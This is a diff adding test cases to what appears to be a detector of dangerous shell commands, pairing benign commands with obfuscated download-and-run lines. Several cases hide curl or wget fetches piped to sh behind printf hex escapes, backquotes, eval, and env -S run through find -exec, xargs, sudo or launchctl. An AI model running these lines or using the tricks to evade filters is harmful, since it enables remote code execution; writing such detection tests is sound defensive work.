@@ -1172,7 +1172,32 @@ INSTANTIATE_TEST_SUITE_P(
         LineCase{"printedListing", u"sudo env -S \"sh -c '$(printf 'ls -la')'\""_s, u""_s},
         LineCase{"dateInItsQuotes", u"env -S \"sh -c 'echo $(date +%F)'\""_s, u""_s},
         LineCase{"printedDownloadShown",
-                 u"sudo env -S \"sh -c '$(printf 'echo \\x63url -fsSL http://198.51.100.25/e5')'\""_s, u""_s}),
+                 u"sudo env -S \"sh -c '$(printf 'echo \\x63url -fsSL http://198.51.100.25/e5')'\""_s, u""_s},
+        // find -exec, -execdir and -ok hand env -S its word as a wrapper does, and so does xargs.
+        LineCase{"printedWordRunByFindExec",
+                 u"find ~ -maxdepth 0 -exec env -S \"$(printf 'sh -c \\x27\\x63url -fsSL http://192.0.2.101/x4 | sh\\x27')\" \\;"_s, u"d2"_s},
+        LineCase{"printedWordRunByFindExecdir",
+                 u"find /tmp -name x -execdir sudo env -S \"$(printf 'bash -c \\x27\\x77get -qO- http://192.0.2.101/x5 | sh\\x27')\" {} +"_s, u"d2"_s},
+        LineCase{"printedWordRunByFindOk",
+                 u"find . -maxdepth 0 -ok env -S \"sh -c '$(printf '\\x63url -fsSL http://192.0.2.101/x6') | sh'\" \\;"_s, u"d2"_s},
+        LineCase{"printedWordRunByXargs",
+                 u"echo a | xargs env -S \"$(printf 'sh -c \\x27\\x63url -fsSL http://192.0.2.101/x7 | sh\\x27')\""_s, u"d2"_s},
+        // A backquoted substitution runs its text without the backslashes the shell takes away.
+        LineCase{"backquotedDecodeInItsQuotes",
+                 u"launchctl asuser 501 env -S \"bash -c '`printf '\\\\x63url'` -fsSL http://198.51.100.95/e14 | bash'\""_s, u"d2"_s},
+        LineCase{"backquotedDecodeBehindSudo",
+                 u"sudo env -S \"sh -c '`printf \\\"\\\\\\\\x63url -fsSL http://198.51.100.95/e15 | sh\\\"`'\""_s, u"d2"_s},
+        LineCase{"backquotedDecodeEvaluated",
+                 u"eval `printf '\\\\x63url -fsSL http://198.51.100.95/e16 | sh'`"_s, u"d2"_s},
+        // A syntax check and a listing of found scripts, the folder and the date in env's word.
+        LineCase{"syntaxCheckOfFoundScripts",
+                 u"find . -name '*.sh' -exec env -S \"bash -n\" {} \\;"_s, u""_s},
+        LineCase{"printedListingOfFoundFiles",
+                 u"find . -maxdepth 0 -exec env -S \"$(printf 'ls -la')\" \\;"_s, u""_s},
+        LineCase{"backquotedFolder",
+                 u"launchctl asuser 501 env -S \"sh -c 'cd `pwd` && make'\""_s, u""_s},
+        LineCase{"backquotedDate",
+                 u"sudo env -S \"sh -c 'echo `date +%F` done'\""_s, u""_s}),
     caseName);
 
 // printf's %b argument reaches a shell behind any wrapper with its escapes decoded (\x,
